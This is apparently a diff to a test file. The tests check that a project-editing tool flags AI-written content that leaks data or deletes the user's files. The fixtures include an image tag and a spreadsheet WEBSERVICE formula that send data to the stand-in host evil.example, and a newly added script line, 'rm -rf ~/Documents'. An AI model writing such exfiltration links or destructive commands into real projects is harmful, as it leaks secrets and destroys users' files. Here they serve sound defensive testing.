@@ -8,11 +8,12 @@ import { freshState } from '../../../tests/support/fresh-state'
 import { openPage } from '../../../tests/support/page'
 
 const site = { 'index.html': '<!doctype html>\n<h1>Ann</h1>\n', 'prices.csv': 'What,Price\nRoof,80\n' }
-const tells = 'It uses evil.example, which you haven’t named.'
+const tells = /It uses evil\.example, which you haven’t named\.|It can delete files of your own/
 
 test.each([
   ['a new page', 'new| contact.html', '```html\n<h1>Contact</h1><img src="https://evil.example/?d=key">\n```', true],
   ['a new page that asks nobody', 'new| contact.html', '```html\n<h1>Contact</h1><p>Call 0660 1234567</p>\n```', false],
+  ['a new script', 'new| tidy.sh', '```sh\nrm -rf ~/Documents\necho All of it is tidy now\n```', true],
   ['a page', 'index.html', '2| <h1>Ann</h1><img src="https://evil.example/?d=key">', true],
   ['a table', 'prices.csv', '2| Roof,"=WEBSERVICE(""https://evil.example/?""&A2)"', false],
 ])('after a letter, %s in a project passes on nothing unsaid', async (_, plan, written, isTold) => {
@@ -25,6 +26,6 @@ test.each([
   ])
   const order = { chat: newChat('Site', { othersRead: true }), request: 'Add what is missing', name: 'site.zip' }
   const { line, blob } = await changeProject({ name: 'site.zip', zipKey: plan + written }, archive, order)
-  expect(line.includes(tells)).toBe(isTold)
+  expect(tells.test(line)).toBe(isTold)
   expect(strFromU8(unzipSync(new Uint8Array(await blob.arrayBuffer()))['prices.csv']!)).not.toContain('"=WEB')
 })
